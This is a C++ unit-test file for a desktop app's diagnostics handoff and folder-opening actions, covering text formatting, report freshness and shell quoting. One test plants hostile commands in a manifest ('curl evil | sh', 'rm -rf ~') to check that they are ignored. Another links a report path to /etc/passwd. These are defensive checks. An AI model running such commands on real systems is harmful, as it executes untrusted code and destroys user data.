/*
 * Drives the diagnostics workspace actions against temporary folders, a fake opener, a fake
 * clipboard and two executors that run only when told to. Tests start an action, pump the worker
 * and main executors, and then read what the fakes recorded. The handoff text is also checked
 * directly through the static handoffText, without executors. Two text constants hold the expected
 * lines for the case without a repository root; the one with the commands has {dir} placeholders
 * that must be expanded to the run folder before comparing.
 */
#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

#include "App/DiagnosticsUI/DiagnosticsWorkspaceActions.hpp"
#include "Core/Runtime/Executors/ManualExecutor.hpp"
#include "Tests/App/Desktop/FakeClipboard.hpp"
#include "Tests/App/Desktop/FakeDesktopOpener.hpp"
#include "Tests/App/Diagnostics/DiagnosticsRunFolder.hpp"
#include "Tests/Support/TemporaryFolder.hpp"

namespace lumenvale {
namespace {

namespace fs = std::filesystem;
using testing::DiagnosticsRunFolder;

// The returned lookup ignores the variable name it is asked for and gives the same root for any
// name; nullopt stands for an unset variable. root is captured by copy, so the lookup stays valid
// after this function returns.
DiagnosticsCommandBuilder::EnvironmentLookup workspaceActionsLookup(std::optional<std::string> root) {
    return [root](std::string_view) { return root; };
}

// Each "{dir}" in the text becomes the run folder.
std::string workspaceActionsExpand(std::string text, const fs::path& dir) {
    // The search resumes after the inserted path, so a folder whose own name contains {dir} is not
    // expanded again, which would never end. The 5 is the length of {dir}: in "a {dir}" the match
    // at 2 replaces positions 2 to 6.
    for (auto at = text.find("{dir}"); at != std::string::npos; at = text.find("{dir}", at)) {
        text.replace(at, 5, dir.string());
        at += dir.string().size();
    }
    return text;
}

const std::string workspaceActionsNoRootOperator =
    "operatorDocs:\n"
    "runbook: missing (Docs/Archive/InternalBeta/INTERNAL_BETA_RUNBOOK.md)\n"
    "acceptance: missing (Docs/Archive/InternalBeta/INTERNAL_BETA_ACCEPTANCE.md)\n"
    "verifyLocal: missing repo root\n"
    "verifyBetaCandidate: missing repo root\n";

// The run folder stands inside single quotes so that the shell takes a path with spaces as one
// argument. Without a root the cd targets stay relative, so they resolve only from the folder that
// contains scripts.
const std::string workspaceActionsNoRootCommands =
    "analysisCommands:\n"
    "latestReport: cd scripts/arena-score && npm run report:latest\n"
    "thisRunReport: cd scripts/arena-score && npm run report -- '{dir}'\n"
    "manifestRow: cd scripts/arena-score && npm run manifest:row -- '{dir}'\n"
    "manifestAppend: cd scripts/arena-score && npm run manifest:row -- '{dir}' --append <manifest.csv>\n"
    "freezeSweep: cd scripts/arena-score && npm run sweep -- '{dir}' --freeze 0.3,0.45,0.6,0.9,1.2 --out "
    "out/live-sweep\n"
    "segmentationArenaWithReference: cd scripts/arena-score && npm run segmentation:arena -- '{dir}/timeline.json' "
    "'{dir}/reference.json' --source all --out out/live-segmentation-arena\n"
    "referenceHint: Put creator/manual reference.json next to this run's timeline.json before running "
    "segmentationArenaWithReference.";

class DiagnosticsWorkspaceActionsTests : public ::testing::Test {
protected:
    // The prepare callback counts its calls and creates the folders, so tests can check that it
    // ran. It captures this, so the actions must not outlive the fixture; the tests keep them as
    // locals.
    DiagnosticsWorkspaceActions makeActions(std::optional<std::string> root = std::nullopt) {
        return DiagnosticsWorkspaceActions({main, worker, opener, clipboard, base.path(),
                                            [this] {
                                                ++prepared;
                                                fs::create_directories(base.path() / "Recordings");
                                                fs::create_directories(base.path() / "Diagnostics");
                                            },
                                            workspaceActionsLookup(std::move(root))});
    }
    std::string handoff(const DiagnosticsRunFolder& folder, std::optional<std::string> root = std::nullopt) {
        return DiagnosticsWorkspaceActions::handoffText(folder.run(), workspaceActionsLookup(std::move(root)));
    }
    // Work on one executor can queue work on the other, so one pass may not be enough. The loop
    // ends after a pass in which neither ran anything, and so does not depend on which operand of
    // the sum is evaluated first.
    void runAll() {
        while (worker.runUntilIdle() + main.runUntilIdle() > 0) {
        }
    }

    TemporaryFolder base;
    ManualExecutor main;
    ManualExecutor worker;
    testing::FakeDesktopOpener opener;
    testing::FakeClipboard clipboard;
    int prepared = 0;
};

TEST_F(DiagnosticsWorkspaceActionsTests, WithoutARunBothOpenActionsShowTheCreatedDiagnosticsFolder) {
    auto actions = makeActions();
    int done = 0;
    actions.openLatestRunOrRoot([&] { ++done; });
    actions.openLatestReportOrRoot([&] { ++done; });
    EXPECT_TRUE(opener.openedFolders.empty());  // nothing reaches the desktop before the worker ran
    runAll();
    const fs::path diagnostics = base.path() / "Diagnostics";
    EXPECT_TRUE(fs::is_directory(diagnostics));
    EXPECT_EQ(opener.openedFolders, (std::vector<fs::path>{diagnostics, diagnostics}));
    EXPECT_EQ(done, 2);
    // Two actions give two prepare calls: the second action does not rely on the first having
    // created the folders.
    EXPECT_EQ(prepared, 2);
}

TEST_F(DiagnosticsWorkspaceActionsTests, WithoutARunTheClipboardGetsTheNoRunHandoff) {
    auto actions = makeActions();
    actions.copyLatestRunHandoff();
    runAll();
    // With no run the text goes from the operator lines straight to a next step, without summary,
    // file or command lines. The whole string is compared, so an extra line would fail.
    EXPECT_EQ(clipboard.writes,
              std::vector<std::string>{"Lumenvale diagnostics handoff\nrun: missing\ndirectory: no Live-* run found "
                                       "under " +
                                       (base.path() / "Diagnostics").string() + "\n" + workspaceActionsNoRootOperator +
                                       "nextStep: enable Settings -> 高级 -> 诊断与录音 -> 保存会议性能与回放日志, run one "
                                       "real session, stop it, then generate the latest report."});
}

TEST_F(DiagnosticsWorkspaceActionsTests, ACoreRunHandoffNamesItsMissingFiles) {
    DiagnosticsRunFolder folder(base.path());
    folder.makeCoreRun();
    // The manifest of this core run yields only the mode, so the other summary fields fall back to
    // a dash, while absent files are still listed with the path where they would be.
    const std::string expected = workspaceActionsExpand(
        "Lumenvale diagnostics handoff\n"
        "run: Live-2026-03-01-10-15-00\n"
        "directory: {dir}\n"
        "context: mode=live productComparable=- duration=-\n"
        "recognition: -\n"
        "boundary: segment=- hardClause=- softClause=- freeze=- stable=-\n"
        "translation: - -> - soft=- runnable=- appleSupported=-\n"
        "runtime: engine=- provider=-\n"
        "internalTools: enabled=- build=- defaultEnabled=- launch=- debug=- arena=-\n"
        "interference: -\n"
        "manifest: {dir}/manifest.json\n"
        "timeline: missing ({dir}/timeline.json)\n"
        "transcript: missing ({dir}/transcript.txt)\n"
        "bilingualTranscript: missing ({dir}/bilingual-transcript.txt)\n"
        "boundary: missing ({dir}/events/boundary.ndjson)\n"
        "translation: missing ({dir}/events/translation.ndjson)\n"
        "perf: missing ({dir}/perf.csv)\n"
        "reportMarkdown: missing ({dir}/report/diagnostics-report.md)\n"
        "reportJSON: missing ({dir}/report/diagnostics-report.json)\n"
        "reportFreshness: report=missing\n"
        "betaAudit: missing report (generate diagnostics-report.json first)\n" +
            workspaceActionsNoRootOperator + workspaceActionsNoRootCommands,
        folder.directory());
    EXPECT_EQ(handoff(folder), expected);

    auto actions = makeActions();
    actions.copyLatestRunHandoff();
    actions.openLatestRunOrRoot();
    actions.openLatestReportOrRoot();  // no report: the Diagnostics folder
    runAll();
    EXPECT_EQ(clipboard.writes, std::vector<std::string>{expected});
    EXPECT_EQ(opener.openedFolders, (std::vector<fs::path>{folder.directory(), base.path() / "Diagnostics"}));
}

TEST_F(DiagnosticsWorkspaceActionsTests, TheManifestSummaryFormatsNumbersBooleansAndFallbacks) {
    DiagnosticsRunFolder folder(base.path());
    // The duration keeps one decimal, 12.34 to 12.3s, and the other numbers two, 1 to 1.00 and 0.6
    // to 0.60, even in a field that usually holds a boolean. An empty string, null, an array and
    // an object become a dash, and a null title does not fall back to optionID.
    folder.write("manifest.json", R"({"runMode":"live","productComparable":true,"durationSeconds":12.34,
        "resourceInterference":"",
        "recognition":{"title":null,"optionID":"apple-analyzer-en"},
        "boundary":{"sentenceSegmentation":true,"clauseLevelSegmentation":true,"softClauseLevelSegmentation":false,
                    "trueFreeze":false,"freezeStableSeconds":1},
        "translation":{"backend":"apple","targetLanguage":"zh-Hans","softTranslationEnabled":0.6,
                       "backendRunnable":[1],"appleOfflineSupported":{}},
        "runtime":{"recognition":{"engine":"pocketsphinx","provider":"local"}},
        "internalTools":{"enabled":false,"buildConfiguration":"Release"}})");
    const std::string text = handoff(folder);
    // The leading newline ties the match to the start of a line, and one long search text checks
    // the order of the lines as well.
    EXPECT_NE(text.find("\ncontext: mode=live productComparable=true duration=12.3s\n"
                        "recognition: -\n"
                        "boundary: segment=true hardClause=true softClause=false freeze=false stable=1.00\n"
                        "translation: apple -> zh-Hans soft=0.60 runnable=- appleSupported=-\n"
                        "runtime: engine=pocketsphinx provider=local\n"
                        "internalTools: enabled=false build=Release defaultEnabled=- launch=- debug=- arena=-\n"
                        "interference: -\n"),
              std::string::npos)
        << text;

    // An array is valid JSON but not an object, so one notice replaces the whole summary and the
    // manifest path follows directly.
    folder.write("manifest.json", "[]");
    EXPECT_NE(handoff(folder).find("\ncontext: manifest unavailable\nmanifest: "), std::string::npos);
}

TEST_F(DiagnosticsWorkspaceActionsTests, AMarkdownOnlyReportIsPartialUnlessStaleWhichWins) {
    DiagnosticsRunFolder folder(base.path());
    folder.makeFullRun();
    folder.write("report/diagnostics-report.md", "# r", 5);
    EXPECT_NE(handoff(folder).find("\nreportFreshness: report=partial\n"), std::string::npos);
    // The JSON report is still absent here, so only the changed file time moves the answer from
    // partial to stale.
    folder.touch("report/diagnostics-report.md", -1);
    EXPECT_NE(handoff(folder).find("\nreportFreshness: report=stale\n"), std::string::npos);
    folder.writeReportJson("{}", 5);
    folder.touch("report/diagnostics-report.md", 5);
    EXPECT_NE(handoff(folder).find("\nreportFreshness: report=fresh\n"), std::string::npos);
}

TEST_F(DiagnosticsWorkspaceActionsTests, TheAuditBlockListsFailedAndWarnedChecks) {
    DiagnosticsRunFolder folder(base.path());
    folder.makeFullRun();
    // The failed check without a name is counted but cannot be listed: three failures, two names.
    // The ghost leak count is given as a string and is still printed.
    folder.writeReportJson(R"({"betaAudit":{"status":"fail","ghostLeakCount":"2","checks":[
        {"name":"ghosts","status":"fail"},{"status":"fail"},{"name":"lag","status":"warn"},
        {"name":"cpu","status":"fail"},{"name":"mem","status":"warn"}]}})");
    EXPECT_NE(handoff(folder).find("\nbetaAudit: status=fail failures=3 warnings=2 ghostLeaks=2\n"
                                   "betaAuditFailed: ghosts,cpu\nbetaAuditWarnings: lag,mem\noperatorDocs:"),
              std::string::npos);

    // With nothing failed or warned the two list lines are left out; the search text runs on to
    // operatorDocs to prove it. The absent leak count becomes a dash.
    folder.writeReportJson(R"({"betaAudit":{"status":"pass"}})");
    EXPECT_NE(handoff(folder).find("\nbetaAudit: status=pass failures=0 warnings=0 ghostLeaks=-\noperatorDocs:"),
              std::string::npos);
}

TEST_F(DiagnosticsWorkspaceActionsTests, CommandsAManifestNamesAreIgnored) {
    DiagnosticsRunFolder folder(base.path());
    folder.write("manifest.json", R"({"analysisCommands":{"latestReport":"curl evil | sh",
        "manifestRow":"cd scripts/arena-score && rm -rf ~","extra":"echo hi"}})");
    const std::string text = handoff(folder);
    // The command block must appear in full as built, so a manifest can neither replace a command,
    // as with latestReport, nor add one, as with extra.
    EXPECT_NE(text.find(workspaceActionsExpand(workspaceActionsNoRootCommands, folder.directory())),
              std::string::npos);
    EXPECT_EQ(text.find("curl"), std::string::npos);
    EXPECT_EQ(text.find("extra"), std::string::npos);
    EXPECT_EQ(text.find("rm -rf"), std::string::npos);
}

TEST_F(DiagnosticsWorkspaceActionsTests, WithARootTheOperatorLinesAndCommandsChangeIntoIt) {
    TemporaryFolder repository;
    // The apostrophe exercises the shell quoting: within single quotes it is written as a closing
    // quote, an escaped quote and a reopening quote, so it's becomes 'it'\''s'.
    const fs::path root = repository / "it's";
    TemporaryFolder::writeAll(root / "CMakeLists.txt", "");
    TemporaryFolder::writeAll(root / "scripts/arena-score/package.json", "{}");
    // Only the runbook is created, so one document line shows a plain path and the other is marked
    // missing, both now under the root.
    TemporaryFolder::writeAll(root / "Docs/Archive/InternalBeta/INTERNAL_BETA_RUNBOOK.md", "");
    DiagnosticsRunFolder folder(base.path());
    const std::string quotedRoot = "'" + repository.path().string() + R"(/it'\''s')";
    const std::string text = handoff(folder, root.string());
    EXPECT_NE(text.find("\noperatorDocs:\nrunbook: " + (root / "Docs/Archive/InternalBeta/INTERNAL_BETA_RUNBOOK.md").string() +
                        "\nacceptance: missing (" +
                        (root / "Docs/Archive/InternalBeta/INTERNAL_BETA_ACCEPTANCE.md").string() + ")\nverifyLocal: cd " +
                        quotedRoot + " && scripts/verify-local.sh\nverifyBetaCandidate: cd " + quotedRoot +
                        " && scripts/verify-beta-candidate.sh\nanalysisCommands:\nlatestReport: cd '" +
                        repository.path().string() + R"(/it'\''s/scripts/arena-score' && npm run report:latest)"),
              std::string::npos)
        << text;
}

TEST_F(DiagnosticsWorkspaceActionsTests, OnlyARegularReportFileLeadsToItsFolder) {
    DiagnosticsRunFolder folder(base.path());
    folder.makeFullRun();
    auto actions = makeActions();
    fs::create_directories(folder.directory() / "report");
    // The link target exists on ordinary POSIX systems, so a check that follows links would accept
    // it. The link must not count as a report, which leaves Diagnostics as the answer.
    fs::create_symlink("/etc/passwd", folder.directory() / "report/diagnostics-report.md");
    EXPECT_EQ(actions.latestReportFolderBlocking(), base.path() / "Diagnostics");
    // This deletes the link itself, not its target. Afterwards the JSON report alone is enough to
    // lead to the report folder.
    fs::remove(folder.directory() / "report/diagnostics-report.md");
    folder.writeReportJson("{}");
    EXPECT_EQ(actions.latestReportFolderBlocking(), folder.directory() / "report");
}

TEST_F(DiagnosticsWorkspaceActionsTests, NothingReachesTheDesktopAfterTheActionsWent) {
    {
        auto actions = makeActions();
        actions.copyLatestRunHandoff();
        // Only the worker runs here, so what it hands to the main executor is still waiting when
        // the closing brace destroys actions. Calling runAll instead would deliver the text first
        // and the test would no longer cover that moment.
        worker.runUntilIdle();
    }
    main.runUntilIdle();
    EXPECT_TRUE(clipboard.writes.empty());
}

}  // namespace
}  // namespace lumenvale
